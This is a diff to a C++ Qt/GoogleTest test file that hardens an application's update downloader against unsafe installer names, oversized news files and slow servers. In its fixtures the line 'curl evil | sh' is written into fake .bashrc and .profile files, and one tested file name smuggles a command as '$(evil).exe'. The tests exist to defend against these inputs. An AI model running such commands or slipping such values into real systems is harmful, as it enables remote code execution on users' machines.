@@ -14,6 +14,7 @@
 #include <QMouseEvent>
 #include <QPlainTextEdit>
 #include <QPushButton>
+#include <chrono>
 #include <gtest/gtest.h>
 
 namespace fs = std::filesystem;
@@ -118,6 +119,8 @@ TEST_F(AboutBox, Opening_ShowsTitleVersionNewsAndSystem) {
     const QString os = QString::fromStdString(OsDescription());
     EXPECT_EQ(Find<QLabel>(box, "lblWindowsVersion")->text(), os);
     EXPECT_EQ(Find<QLabel>(box, "lblWindowsVersion")->toolTip(), os);
+    // The system's own description file is read as text, never as markup.
+    EXPECT_EQ(Find<QLabel>(box, "lblWindowsVersion")->textFormat(), Qt::PlainText);
     EXPECT_EQ(Find<QLabel>(box, "lblAnalytics")->text(),
               "This program sends anonymous usage statistics (see E.U.L.A.)");
     // No installation program in the news: only the executable is offered.
@@ -212,7 +215,11 @@ TEST_F(AboutBox, InstallationProgram_KeepsOnlyTheFileNamePart) {
 }
 
 TEST_F(AboutBox, UnsafeOrMissingDownload_ShowsTheError) {
-    for (const char* runbefore : {"setup file.exe", "setup/..", "$(evil).exe", "missing-setup.exe"}) {
+    // The hidden names are on the server: only the name rule refuses them.
+    test::WriteFileBytes(server.Root() / "files" / ".bashrc", "curl evil | sh\n");
+    test::WriteFileBytes(server.Root() / "files" / ".profile", "curl evil | sh\n");
+    for (const char* runbefore :
+         {"setup file.exe", "setup/..", "$(evil).exe", "missing-setup.exe", ".bashrc", "Setup\\.profile"}) {
         PublishNews(std::string("[file1]\nnewversion=1.0.0.1\n[action]\nrunbefore=") + runbefore + "\n");
         messages.clear();
         TfrmAbout102 box(Server());
@@ -222,6 +229,32 @@ TEST_F(AboutBox, UnsafeOrMissingDownload_ShowsTheError) {
         EXPECT_EQ(messages[0].second, "Unable to download the new version");
         EXPECT_TRUE(questions.empty());
     }
+    EXPECT_TRUE(!fs::exists(Downloads()) || fs::is_empty(Downloads()));
+}
+
+TEST_F(AboutBox, NewsBeyondItsCap_IsNotRead) {
+    TUpdateServer limited = Server();
+    limited.Limits.MaxInfBytes = 200;
+    PublishNews("[update]\ndescr=Version 1.0.0.1\n[file1]\nnewversion=1.0.0.1\n" + std::string(300, ';') + "\n");
+    TfrmAbout102 box(limited);
+    EXPECT_TRUE(Find<QPlainTextEdit>(box, "memNews")->toPlainText().isEmpty());
+    EXPECT_TRUE(Find<QLabel>(box, "lblNewVersion")->isHidden());
+    EXPECT_TRUE(messages.empty());
+}
+
+// The download runs on the window's thread: a server trickling at 2 KB/s
+// must not hold the window past the overall limit.
+TEST_F(AboutBox, TricklingInstaller_IsAbandonedAtTheTimeLimit) {
+    TUpdateServer limited = Server();
+    limited.Limits.ReleaseTimeoutMs = 1500;
+    PublishNews("[file1]\nnewversion=1.0.0.1\n[action]\nrunbefore=Setup.slow.exe\n");
+    test::WriteFileBytes(server.Root() / "files" / "Setup.slow.exe", std::string(64000, 's'));
+    TfrmAbout102 box(limited);
+    const auto start = std::chrono::steady_clock::now();
+    Find<QAction>(box, "menSetup")->trigger();
+    EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(8));
+    ASSERT_EQ(messages.size(), 1u);
+    EXPECT_EQ(messages[0].second, "Unable to download the new version");
     EXPECT_TRUE(!fs::exists(Downloads()) || fs::is_empty(Downloads()));
 }
 
